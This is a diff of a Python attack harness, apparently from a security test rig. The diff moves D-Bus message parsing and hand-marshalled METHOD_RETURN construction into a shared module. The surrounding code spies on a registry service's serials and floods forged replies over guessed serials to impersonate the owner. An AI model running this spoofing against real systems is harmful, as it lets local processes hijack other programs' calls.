@@ -125,59 +125,6 @@ def fds_refusal(address):
         bus.close()
 
 
-def read_message(sock, buffer):
-    """The next whole message from SOCK, little-endian as the bus sends to a
-    little-endian peer, as (type, serial, bytes); BUFFER keeps what follows."""
-    while True:
-        if len(buffer) >= 16:
-            body, serial, fields = struct.unpack_from("<III", buffer, 4)
-            total = 16 + fields + (-fields % 8) + body
-            if len(buffer) >= total:
-                message = bytes(buffer[:total])
-                del buffer[:total]
-                return message[1], serial, message
-        chunk = sock.recv(65536)
-        if not chunk:
-            raise OSError("the bus closed the connection")
-        buffer += chunk
-
-
-def sender_of(message):
-    """The SENDER header field of a little-endian MESSAGE, or None."""
-    fields_end = 16 + struct.unpack_from("<I", message, 12)[0]
-    at = 16
-    while at < fields_end:
-        at += -at % 8
-        code, size = message[at], message[at + 1]
-        kind = chr(message[at + 2])
-        at += 3 + size
-        if kind in "so":
-            at += -at % 4
-            length = struct.unpack_from("<I", message, at)[0]
-            value = message[at + 4:at + 4 + length].decode()
-            at += 4 + length + 1
-        elif kind == "g":
-            length = message[at]
-            value = message[at + 1:at + 1 + length].decode()
-            at += 1 + length + 1
-        else:  # "u", the only other type of a header field
-            at += -at % 4
-            value = struct.unpack_from("<I", message, at)[0]
-            at += 4
-        if code == 7:
-            return value
-    return None
-
-
-def method_return(serial, reply_serial, destination):
-    """A METHOD_RETURN without a body, marshalled by hand as raw_message does."""
-    fields = bytes([5, 1]) + b"u\0" + struct.pack("<I", reply_serial)
-    fields = rig_module._pad(fields, 8)
-    fields += bytes([6]) + rig_module._signature("s") + rig_module._string(destination)
-    header = struct.pack("<cBBBII", b"l", 2, 0x1, 1, 0, serial) + struct.pack("<I", len(fields))
-    return rig_module._pad(header + fields, 8)
-
-
 def forge_answers(args, peers, stop_at):
     """Answers, from each of PEERS, to the serials that follow the registry's
     latest (as the spy writes it), while the attack lasts."""
@@ -198,7 +145,7 @@ def forge_answers(args, peers, stop_at):
             answers = []
             for guess in range(latest, latest + FORGED_WINDOW):
                 serials[index] += 1
-                answers.append(method_return(serials[index], guess, owner))
+                answers.append(rig_module.method_return(serials[index], guess, owner))
             try:
                 peer.send(b"".join(answers))
             except OSError:
@@ -220,13 +167,13 @@ def spy_serials(address, path, stop):
         spy.call("Get", "s", rig_module.get_body("k007"))
         try:
             while True:
-                kind, serial, message = read_message(spy.sock, buffer)
-                if sender_of(message) != owner:
+                kind, serial, message = rig_module.read_message(spy.sock, buffer)
+                if rig_module.header_field(message, rig_module.SENDER) != owner:
                     continue
                 latest = max(latest, serial)
                 if kind == 1:  # the registry's Ping: answered, as a reader's binding does
                     spy.serial += 1
-                    spy.send(method_return(spy.serial, serial, owner))
+                    spy.send(rig_module.method_return(spy.serial, serial, owner))
         except (socket.timeout, BlockingIOError):
             pass
         try:
